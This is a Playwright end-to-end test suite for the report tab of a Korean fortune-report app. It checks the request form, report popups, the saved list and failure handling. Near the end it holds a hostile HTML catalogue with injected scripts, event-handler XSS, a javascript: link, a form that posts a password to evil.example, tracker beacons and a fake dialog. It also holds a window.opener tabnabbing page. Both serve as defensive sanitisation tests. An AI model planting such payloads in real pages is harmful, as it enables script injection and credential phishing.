// The report tab as a person uses it: the service's catalogue and item page inline, the request form, the report
// page opening in the browser window, the saved list with reopening and swipe-to-delete, and the failure alert.
import { expect, test, type APIRequestContext, type Locator, type Page } from '@playwright/test'
import { backControl, barTitle, databaseReady, openApp, screenshot, shownScreen } from './helpers'

const service = `http://127.0.0.1:${process.env.E2E_REPORT_PORT ?? 8787}`

interface Kept {
  body: string
  ticket: string | null
}

async function control(request: APIRequestContext, order: Record<string, unknown>) {
  const reply = await request.post(`${service}/__control`, { data: order })
  expect(reply.ok()).toBe(true)
}

async function kept(request: APIRequestContext): Promise<Kept[]> {
  return (await request.get(`${service}/__requests`)).json()
}

function inline(page: Page): Locator {
  return shownScreen(page).locator('.report-inline')
}

/** Picks a choice of one of the form's list fields through its action sheet. */
async function pick(page: Page, form: Locator, name: string, label: string) {
  await form.locator(`ion-select[data-field="${name}"]`).click()
  const sheet = page.locator('ion-action-sheet')
  await sheet.getByRole('radio', { name: label, exact: true }).click()
  await expect(sheet).toHaveCount(0)
}

async function openForm(page: Page, item: string, shots = false) {
  await openApp(page, '/tab/report')
  // a form left open by an earlier step has gone before the next one opens
  await expect(page.locator('ion-modal.show-modal')).toHaveCount(0)
  await expect(inline(page).getByText('신년 운세 리포트')).toBeVisible()
  await inline(page).locator(`[data-action="move"][data-item="${item}"]`).click()
  await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report1')
  await expect(inline(page).locator('[data-bind="itemId"]')).toHaveText(item)
  if (shots) await screenshot(page, 'report-item')
  await inline(page).getByRole('button', { name: '리포트 신청하기' }).click()
  const form = page.locator('ion-modal.show-modal')
  await expect(form.getByText('생년월일시를 입력해주세요.')).toBeVisible()
  if (shots) {
    // let the sheet finish sliding up before the picture
    await expect.poll(async () => (await form.locator('ion-header').boundingBox())?.y).toBe(0)
    await screenshot(page, 'report-form-empty')
  }
  return form
}

/** Two older requests, stored before the test orders its own: one with a ticket, one whose request failed. */
async function seedRows(page: Page) {
  await databaseReady(page)
  await page.evaluate(async () => {
    const may = new Date(2025, 4, 1, 9, 0).getTime()
    const june = new Date(2025, 5, 14, 23, 30).getTime()
    await window.__nurisol.Report.save('item1|박서준 - 1979/11/2(양력)남자', may)
    await window.__nurisol.Report.setTicket('0f3c', may)
    await window.__nurisol.Report.save('item4|최유나 - 1992/6/30(평달)여자', june)
  })
}

async function fillRequired(page: Page, form: Locator, email: string | null) {
  await form.locator('ion-input[data-field="username"] input').fill('  김하늘 ')
  await pick(page, form, 'b_month', '3 월')
  await pick(page, form, 'b_day', '7 일')
  if (email !== null) await form.locator('ion-input[data-field="email"] input').fill(email)
}

test.describe.configure({ mode: 'serial' })

test.beforeEach(async ({ request }) => {
  await control(request, { mode: 'ok', reset: true })
})

test('catalogue → item → form → report page; the saved list reopens and deletes', async ({
  page,
  context,
  request,
}) => {
  const errors: string[] = []
  page.on('pageerror', (e) => errors.push(e.message))
  await openApp(page, '/tab/report')
  await seedRows(page)
  await expect(barTitle(page)).toHaveText('리포트')
  await expect(inline(page).locator('[data-action="move"]')).toHaveCount(3)
  await expect(inline(page).locator('[data-bind="email"]')).toHaveText('아직 없음')
  await expect(shownScreen(page).getByText('리포트를 받아 보시려면...')).toBeVisible()
  await screenshot(page, 'report-home')

  const form = await openForm(page, 'item2', true)
  await expect(backControl(page)).toBeVisible()
  const submit = form.getByRole('button', { name: '리포트 신청하기' })
  await expect(submit).toBeDisabled()
  await expect(form.locator('ion-select[data-field="b_year"]')).toContainText('1988 년')
  await expect(form.locator('ion-select[data-field="itemId"]')).toContainText('신년 운세 리포트 - ')

  await fillRequired(page, form, null)
  await expect(submit).toBeDisabled()
  await form.locator('ion-input[data-field="email"] input').fill('kim+test@example.kr')
  await expect(submit).toBeEnabled()
  await form.locator('ion-radio[value="윤달"]').click()
  await form.locator('ion-radio[value="남자"]').click()
  await pick(page, form, 'b_hour', '오전 11시')
  await pick(page, form, 'b_minute', '30 ~ 39분')
  await screenshot(page, 'report-form')

  const popup = context.waitForEvent('page')
  await submit.click()
  const reportPage = await popup
  const [sent] = await kept(request)
  const { key1 } = JSON.parse(sent.body) as { key1: number }
  expect(sent.body).toBe(`{"key1":${key1},"key2":"item2"}`)
  expect(reportPage.url()).toBe(
    `${service}/report/report_sin_app.php?key=${sent.ticket}&b_year=1988&b_month=3&b_day=7&b_eum=yun&b_hour=11` +
      `&b_minute=39&b_sex=1&email=kim%2Btest%40example.kr&transaction=${key1}`,
  )
  await expect(reportPage.locator('td[data-key="email"]')).toHaveText('kim+test@example.kr')
  expect(await reportPage.evaluate(() => [window.opener, document.referrer])).toEqual([null, ''])
  await reportPage.close()

  await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report')
  await expect(backControl(page)).toHaveCount(0)
  // the first screen is built afresh, so its page now shows the address just stored
  await expect(inline(page).locator('[data-bind="email"]')).toHaveText('kim+test@example.kr')
  await shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' }).click()
  await expect(barTitle(page)).toHaveText('저장한 리포트')
  const rows = shownScreen(page).locator('ion-item-sliding')
  await expect(rows).toHaveCount(3)
  await expect(rows.locator('h2')).toHaveText(['3. 신년 운세 리포트', '2. 주역 괘 리포트', '1. 평생 사주 리포트'])
  await expect(rows.nth(1).locator('p').nth(1)).toHaveText('구매일: 2025-06-14')
  const row = rows.first()
  const today = await page.evaluate(() => new Date().toLocaleDateString('sv-SE'))
  await expect(row.locator('p').first()).toHaveText('김하늘 - 1988/3/7(윤달)남자')
  await expect(row.locator('p').nth(1)).toHaveText(`구매일: ${today}`)
  await expect(row.locator('img')).toHaveAttribute('src', 'img/item2.svg')
  await screenshot(page, 'report-list')

  const reopened = context.waitForEvent('page')
  await row.locator('ion-item').click()
  const again = await reopened
  expect(again.url()).toBe(`${service}/app/redirect_app.php?item_number=item2&tx=${key1}&ticket=${sent.ticket}&`)
  await again.close()

  const box = (await row.boundingBox())!
  await page.mouse.move(box.x + box.width - 20, box.y + box.height / 2)
  await page.mouse.down()
  await page.mouse.move(box.x + box.width - 220, box.y + box.height / 2, { steps: 12 })
  await page.mouse.up()
  const remove = row.getByRole('button', { name: '삭제' })
  await expect(remove).toBeVisible()
  await screenshot(page, 'report-list-swiped')
  await remove.click()
  await expect(rows.locator('h2')).toHaveText(['2. 주역 괘 리포트', '1. 평생 사주 리포트'])
  await page.reload()
  await openApp(page, '/tab/report')
  await shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' }).click()
  await expect(barTitle(page)).toHaveText('저장한 리포트')
  await expect(shownScreen(page).locator('ion-item-sliding h2')).toHaveText([
    '2. 주역 괘 리포트',
    '1. 평생 사주 리포트',
  ])
  expect(errors).toEqual([])
})

test('a refused ticket request shows the reply as text; no page opens and the row has no ticket', async ({
  page,
  context,
  request,
}) => {
  await control(request, { mode: 'fail', failBody: '<b>발급 실패</b>: 잠시 후 다시 시도해 주세요.' })
  const form = await openForm(page, 'item1')
  await fillRequired(page, form, 'lee@example.kr')
  let popups = 0
  context.on('page', () => popups++)
  await form.getByRole('button', { name: '리포트 신청하기' }).click()

  const alert = page.getByRole('alertdialog')
  await expect(alert).toContainText('<b>발급 실패</b>: 잠시 후 다시 시도해 주세요.')
  await expect(alert.locator('b')).toHaveCount(0)
  // in the app's own colours, not the toolkit's blue
  await expect(alert.getByRole('button', { name: '확인' })).toHaveCSS('color', 'rgb(122, 75, 42)')
  await expect(page.locator('ion-modal.show-modal')).toHaveCount(0)
  await screenshot(page, 'report-failure-alert')
  await alert.getByRole('button', { name: '확인' }).click()
  await expect(alert).toHaveCount(0)
  await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report1')
  expect(popups).toBe(0)

  await backControl(page).click()
  await shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' }).click()
  await expect(shownScreen(page).locator('ion-item-sliding h2')).toHaveText('1. 평생 사주 리포트')
  await expect(shownScreen(page).locator('ion-item-sliding')).toContainText('리포트가 발급되지 않은 신청입니다.')
  const popup = context.waitForEvent('page')
  await shownScreen(page).locator('ion-item').click()
  expect((await popup).url()).toMatch(/\/app\/redirect_app\.php\?item_number=item1&tx=\d+&ticket=&$/)
})

test('an oversize ticket is a failed request in one Korean line; an oversize failure shows one screenful', async ({
  page,
  context,
  request,
}) => {
  await control(request, { ticket: 'f'.repeat(3_000_000) })
  let form = await openForm(page, 'item1')
  await fillRequired(page, form, 'lee@example.kr')
  let popups = 0
  context.on('page', () => popups++)
  await form.getByRole('button', { name: '리포트 신청하기' }).click()
  const alert = page.getByRole('alertdialog')
  await expect(alert.locator('.app-alert-message')).toHaveText(
    '리포트 서버가 보낸 리포트 번호를 쓸 수 없습니다. 잠시 후 다시 시도해 주세요.',
  )
  await alert.getByRole('button', { name: '확인' }).click()
  expect(popups).toBe(0)
  const rows = await page.evaluate(() => window.__nurisol.Report.all())
  expect(rows.map((r) => [r.itemId, r.md5key])).toEqual([['item1|김하늘 - 1988/3/7()', null]])

  await control(request, { ticket: null, mode: 'fail', failBody: '서버 오류 안내입니다. '.repeat(200_000) })
  await page.goto('./#/tab/report')
  form = await openForm(page, 'item2')
  await fillRequired(page, form, 'lee@example.kr')
  await form.getByRole('button', { name: '리포트 신청하기' }).click()
  const message = alert.locator('.app-alert-message')
  await expect(message).toContainText('서버 오류 안내입니다.')
  const text = (await message.textContent()) ?? ''
  expect(text.length).toBeLessThanOrEqual(161)
  expect(text.endsWith('…')).toBe(true)
  await expect(page.locator('ion-modal.show-modal')).toHaveCount(0)
  // the whole text fits in its box without scrolling, on a large and on a small phone
  for (const [width, height] of [
    [390, 844],
    [320, 568],
  ]) {
    await page.setViewportSize({ width, height })
    expect(await message.evaluate((el) => el.scrollHeight <= el.clientHeight + 1)).toBe(true)
    const box = (await alert.boundingBox())!
    expect(box.y).toBeGreaterThanOrEqual(0)
    expect(box.y + box.height).toBeLessThanOrEqual(height)
    await expect(alert.getByRole('button', { name: '확인' })).toBeInViewport()
    await page.screenshot({ path: `screenshots/report-oversize-failure-${width}.png` })
  }
  expect(popups).toBe(0)
})

test('a held ticket request that the browser sends again gets one ticket, stored in one row', async ({
  page,
  context,
  request,
}) => {
  await control(request, { mode: 'hang' })
  const form = await openForm(page, 'item4')
  await fillRequired(page, form, 'park@example.kr')
  await form.getByRole('button', { name: '리포트 신청하기' }).click()
  await expect.poll(async () => (await kept(request)).length).toBe(1)
  const popup = context.waitForEvent('page')
  // switching the mode drops the held connection; the browser then sends the request once more by itself
  await control(request, { mode: 'ok' })
  const reportPage = await popup
  const sent = await kept(request)
  expect(sent.length).toBeGreaterThanOrEqual(2)
  expect(new Set(sent.map((r) => r.body)).size).toBe(1)
  const [{ ticket }] = sent
  expect(sent.map((r) => r.ticket)).toEqual(sent.map(() => ticket))
  expect(reportPage.url()).toContain(`?key=${ticket}&`)
  const rows = await page.evaluate(() => window.__nurisol.Report.all())
  expect(rows.map((r) => r.md5key)).toEqual([ticket])
})

const HOSTILE_CATALOGUE = `<!doctype html><html><head><script>window.__pwned = 'head script'</script>
<style>body { display: none }</style></head><body>
<div id="veil" class="ion-page" style="position:fixed;inset:0;z-index:99999;background:red" onclick="window.__pwned = 'veil'">
  <h2 onmouseover="window.__pwned = 'hover'">오늘의 리포트</h2>
  <script>window.__pwned = 'body script'</script>
  <img src="x.png" onerror="window.__pwned = 'onerror'">
  <button data-action="move" data-item="item4" onclick="window.__pwned = 'button'">주역 보기</button>
  <button data-action="removeMember" data-id="1">전부 지우기</button>
  <a id="js" href="javascript:window.__pwned = 'link'">눌러 보세요</a>
  <a id="off" href="https://evil.example/phish">다른 곳</a>
  <a id="own" href="/app/redirect_app.php?from=hostile">안내</a>
  <form action="https://evil.example/grab"><input name="pw" placeholder="비밀번호"></form>
  <iframe src="https://evil.example/"></iframe>
  <table background="https://tracker.example/table.gif"><tr background="https://tracker.example/tr.gif">
    <td background="https://tracker.example/td.gif">표</td></tr></table>
  <img src="/app/pic.png" srcset="https://tracker.example/srcset.png 1x">
  <div role="alertdialog" aria-modal="true" aria-label="누리솔 알림"><p>결제 정보를 다시 입력해 주세요.</p>
    <button role="button" aria-label="확인">확인</button></div>
</div></body></html>`

test('a hostile catalogue is shown defused: no script, handler, form or frame; only its safe controls work', async ({
  page,
  context,
}) => {
  // served to this page alone: the stand-in is shared with the other test files running meanwhile, whose report
  // screens must still get the usual catalogue
  await page.route('**/app/catalog.html', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_CATALOGUE }),
  )
  const requested: string[] = []
  page.on('request', (r) => void requested.push(r.url()))
  await openApp(page, '/tab/report')
  const area = inline(page)
  await expect(area.getByText('오늘의 리포트')).toBeVisible()
  await expect(area.getByText('표')).toBeVisible()
  await area.locator('h2').hover()
  await screenshot(page, 'report-hostile-catalogue')
  // the page reaches no other host, and cannot pose as an alert of the app
  await page.waitForLoadState('networkidle')
  const hosts = [new URL(page.url()).origin, service]
  expect(requested.filter((url) => /^https?:/.test(url) && !hosts.includes(new URL(url).origin))).toEqual([])
  await expect(page.getByRole('alertdialog')).toHaveCount(0)
  await expect(area.locator('[role], [aria-modal]')).toHaveCount(0)

  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
  await expect(
    area.locator('script, style, form, input, iframe, [onclick], [onmouseover], [onerror], [style]'),
  ).toHaveCount(0)
  await expect(area.locator('.ion-page')).toHaveCount(0)
  await expect(area.locator('a[id$="off"]')).not.toHaveAttribute('href', /./)
  await expect(area.locator('a[id$="js"]')).not.toHaveAttribute('href', /./)
  await expect(shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' })).toBeVisible()

  let popups = 0
  context.on('page', () => popups++)
  await area.locator('a[id$="js"]').click()
  await area.locator('a[id$="off"]').click()
  await area.getByRole('button', { name: '전부 지우기' }).click()
  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
  expect(popups).toBe(0)
  await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report')

  const popup = context.waitForEvent('page')
  await area.locator('a[id$="own"]').click()
  expect((await popup).url()).toBe(`${service}/app/redirect_app.php?from=hostile`)
  await area.getByRole('button', { name: '주역 보기' }).click()
  await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report1')
  await expect(inline(page).locator('[data-bind="itemName"]')).toHaveText('주역 괘 리포트')
  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
})

const MOVING_PAGE = `<!doctype html><html><head><title>열림</title></head><body><p>다시 열기</p><script>
  document.title = window.opener ? 'opener ' + document.referrer : 'alone ' + document.referrer
  if (window.opener) window.opener.location = 'about:blank#moved'
</script></body></html>`

test('a page opened in the browser window gets no hold on the app: no opener to move it, no referrer', async ({
  page,
  context,
}) => {
  await context.route('**/app/redirect_app.php*', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: MOVING_PAGE }),
  )
  await openApp(page, '/tab/report')
  await seedRows(page)
  await shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' }).click()
  await expect(barTitle(page)).toHaveText('저장한 리포트')
  const address = page.url()
  const popup = context.waitForEvent('page')
  await shownScreen(page).locator('ion-item').first().click()
  const opened = await popup
  await expect(opened).toHaveTitle('alone ')
  expect(page.url()).toBe(address)
  await expect(barTitle(page)).toHaveText('저장한 리포트')
})

test('a catalogue that cannot be fetched leaves its area empty; the card and its button still work', async ({
  page,
}) => {
  await page.route('**/app/catalog.html', (route) => route.abort('internetdisconnected'))
  const failed = page.waitForEvent('requestfailed', (r) => r.url().endsWith('/app/catalog.html'))
  await openApp(page, '/tab/report')
  await failed
  const card = shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' })
  await expect(card).toBeVisible()
  await expect(inline(page)).toHaveAttribute('data-loaded', 'false')
  await expect(inline(page)).toBeEmpty()
  await card.click()
  await expect(barTitle(page)).toHaveText('저장한 리포트')
})

test('a slow ticket reply: two quick taps send one request, and the order shows it is on its way until the reply', async ({
  page,
  context,
  request,
}) => {
  await control(request, { delayMs: 2500 })
  const form = await openForm(page, 'item4')
  await fillRequired(page, form, 'park@example.kr')
  const submit = form.getByRole('button', { name: '리포트 신청하기' })
  const box = (await submit.boundingBox())!
  const popup = context.waitForEvent('page')
  await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2)
  await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2)
  await expect(page.locator('ion-modal.show-modal')).toHaveCount(0)
  const sending = page.getByRole('status').filter({ hasText: '리포트를 신청하고 있습니다' })
  await expect(sending).toBeVisible()
  await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report1')
  await screenshot(page, 'report-sending')
  const reportPage = await popup
  await reportPage.close()
  await expect(sending).toHaveCount(0)
  await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report')
  expect(await kept(request)).toHaveLength(1)

  // A failure ends the sign as well, and the alert takes its place. Meanwhile the saved list says the order is
  // still waiting; once it has failed, that no report was issued for it, unlike a bought one.
  await control(request, { mode: 'fail', delayMs: 4000 })
  const again = await openForm(page, 'item1')
  await fillRequired(page, again, null)
  await again.getByRole('button', { name: '리포트 신청하기' }).click()
  await expect(sending).toBeVisible()
  await backControl(page).click()
  await shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' }).click()
  const rows = shownScreen(page).locator('ion-item-sliding')
  await expect(rows).toHaveCount(2)
  await expect(rows.first()).toContainText('신청을 처리하고 있습니다.')
  await expect(rows.nth(1).locator('.report-row-status')).toHaveCount(0)
  const alert = page.getByRole('alertdialog')
  await expect(alert).toBeVisible()
  await alert.getByRole('button', { name: '확인' }).click()
  await expect(rows.first()).toContainText('리포트가 발급되지 않은 신청입니다.')
  await expect(rows.first()).not.toContainText('신청을 처리하고 있습니다.')
  await screenshot(page, 'report-list-failed-order')
  expect(await kept(request)).toHaveLength(2)
})
